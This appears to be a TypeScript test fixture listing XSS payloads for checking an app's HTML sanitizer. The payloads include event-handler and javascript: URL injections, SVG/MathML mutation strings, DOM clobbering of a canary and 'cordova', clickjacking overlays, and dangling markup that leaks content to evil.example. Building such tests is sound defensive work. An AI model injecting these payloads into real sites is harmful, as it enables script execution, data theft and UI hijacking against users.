// Hostile payloads for every field that a service sends as HTML. Each one that ran script would set
// the canary `window.__canary` (or raise a dialog); each one that named the canary as an id or a
// name would shadow it with an element. Others try to cover the app, use its controls, leave a
// cell, or load from other hosts.

export const CANARY = '__canary';
const run = (id: string) => `window.${CANARY}='${id}'`;

export const HTML_PAYLOADS: readonly string[] = [
  // event handlers
  `<img src=x onerror="${run('img-onerror')}">`,
  `<svg onload="${run('svg-onload')}"></svg>`,
  `<details open ontoggle="${run('details')}"><summary>x</summary></details>`,
  `<video><source onerror="${run('video')}"></video>`,
  `<body onload="${run('body')}">`,
  `<div onclick="${run('onclick')}" style="display:block;width:100%;height:40px">tap</div>`,
  `<marquee onstart="${run('marquee')}">x</marquee>`,
  `<input autofocus onfocus="${run('focus')}">`,
  // script addresses in links, forms, frames and objects
  `<a href="javascript:${run('a-js')}">js link</a>`,
  `<a href="  jav&#x09;ascript:${run('a-js-tab')}">js link 2</a>`,
  `<a href="vbscript:msgbox(1)">vb link</a>`,
  `<a href="data:text/html,<script>opener.${CANARY}='data'</script>">data link</a>`,
  `<form action="javascript:${run('form')}"><button>send</button></form>`,
  `<button formaction="javascript:${run('formaction')}">go</button>`,
  `<iframe srcdoc="<script>parent.${CANARY}='srcdoc'</script>"></iframe>`,
  `<object data="javascript:${run('object')}"></object><embed src="javascript:${run('embed')}">`,
  `<script>${run('script')}</script>`,
  // SVG and MathML namespace confusion, mutation strings
  `<svg><a xlink:href="javascript:${run('svg-a')}"><text y="10">svg link</text></a></svg>`,
  `<svg><animate attributeName="href" values="javascript:${run('animate')}"/></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${run('mglyph')}">`,
  `<math href="javascript:${run('math')}">m</math>`,
  `<svg></p><style><a id="</style><img src=1 onerror=${run('svg-style')}>">`,
  `<noscript><p title="</noscript><img src=x onerror=${run('noscript')}>"></noscript>`,
  `<template><img src=x onerror="${run('template')}"></template>`,
  `<!--<img src=x onerror="${run('comment')}">-->`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run('form-math')}>`,
  // document-wide elements
  `<base href="https://evil.example/">`,
  `<meta http-equiv="refresh" content="0;url=javascript:${run('meta')}">`,
  `<link rel="stylesheet" href="https://evil.example/x.css">`,
  `<style>*{display:none!important}</style>`,
  // covering the app, using its controls, shadowing its globals
  `<a href="https://evil.example/cover" style="position:fixed;inset:0;z-index:2147483647;background:rgba(255,0,0,.3)">cover</a>`,
  `<div style="position:absolute;top:-2000px;left:0;width:100vw;height:5000px;z-index:99999;background:red"></div>`,
  `<a href="https://evil.example/t" style="display:block;transform:translateY(-600px);height:900px;background:blue">move</a>`,
  `<div class="popup modal-in" style="display:block">fake popup</div><div class="navbar">fake bar</div>`,
  `<div class="toolbar toolbar-bottom">fake toolbar</div><a href="#" class="fab">fab</a><div class="sheet-modal modal-in">sheet</div>`,
  `<dialog open style="inset:0;z-index:99999">dialog</dialog><div popover="manual" class="panel panel-right panel-in">popover</div>`,
  // widening the screen
  `<div style="width:8000px;height:12px;background:orange">wide</div>`,
  `<img src="/img/icons/favicon.svg" style="width:8000px;height:12px">`,
  `<a href="#" class="back">back</a><a href="#" class="panel-open" data-panel="#side-panel">panel</a>`,
  `<a href="#" class="popup-open" data-popup=".market-tree-popup">popup</a><a href="#" data-action="market-popup">market</a>`,
  `<a href="/views/priceView.html?cat=gold" data-view="#nothing" data-reload-all="true">view</a>`,
  `<a href="#" class="tab-link" data-tab="#x">tab</a><a href="#" class="screen-refresh">refresh</a>`,
  `<img id="${CANARY}" name="${CANARY}" src="/img/icons/favicon.svg"><form name="${CANARY}"></form>`,
  `<a id="cordova" href="#">c</a><a id="cordova" name="InAppBrowser" href="#">i</a>`,
  // pictures and links to other hosts
  `<img src="http://evil.example/p.png"><div style="background:url(http://evil.example/b.png)">bg</div>`,
  `<img srcset="http://evil.example/s.png 1x"><svg><image href="http://evil.example/i.png"/></svg>`,
  `<a href="https://evil.example/out" target="_blank">out</a><a href="//evil.example/x">proto</a>`,
  // dangling and unclosed markup
  `<img src='https://evil.example/?`,
  `<a href="https://evil.example/?x=`,
  `<table><tr><td>`,
  `</td></tr></tbody></table><table>`,
  `<mglyph>`,
  `<svg>`,
  `<b><i><u>`,
  `<!--`,
  `<textarea>`,
  `<plaintext>`,
];

/** Payloads for fields that carry an address. */
export const LINK_PAYLOADS: readonly string[] = [
  `javascript:${run('link')}`,
  'data:text/html,<script>alert(1)</script>',
  'vbscript:msgbox(1)',
  'tel:123',
  '#',
  '//evil.example/x',
  `java\tscript:${run('link-tab')}`,
];
